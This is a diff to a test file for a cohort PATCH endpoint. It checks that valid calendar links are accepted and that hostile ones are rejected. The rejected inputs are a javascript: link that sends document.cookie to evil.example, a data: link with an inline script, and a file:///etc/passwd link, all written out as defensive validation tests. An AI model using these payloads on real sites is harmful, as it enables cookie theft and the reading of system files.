@@ -78,6 +78,14 @@ describe('PATCH /cohorts/{id}', () => {
     });
   });
 
+  it.each(['webcal://cal.example.org/team.ics', 'http://cal.example.org/team', 'HTTPS://x.org/'])(
+    'takes the calendar link %s',
+    async (calendar) => {
+      const res = await patchCohort(host, 'beta', { calendar });
+      expect([res.statusCode, res.json<{ calendar: string }>().calendar]).toEqual([200, calendar]);
+    },
+  );
+
   it('lets an administrator change the whole cohort but its id', async () => {
     const res = await patchCohort(admin, 'gamma', {
       id: 'other',
@@ -129,6 +137,27 @@ describe('PATCH /cohorts/{id}', () => {
       who: () => admin,
       id: 'beta',
       body: { calendar: 'next tuesday' },
+      status: 400,
+    },
+    {
+      name: 'a script as a calendar link',
+      who: () => host,
+      id: 'beta',
+      body: { calendar: 'javascript:fetch("//evil.example/"+document.cookie)' },
+      status: 400,
+    },
+    {
+      name: 'a data link as a calendar link',
+      who: () => host,
+      id: 'beta',
+      body: { calendar: 'data:text/html,<script>alert(1)</script>' },
+      status: 400,
+    },
+    {
+      name: 'a file link as a calendar link',
+      who: () => admin,
+      id: 'beta',
+      body: { calendar: 'file:///etc/passwd' },
       status: 400,
     },
     {
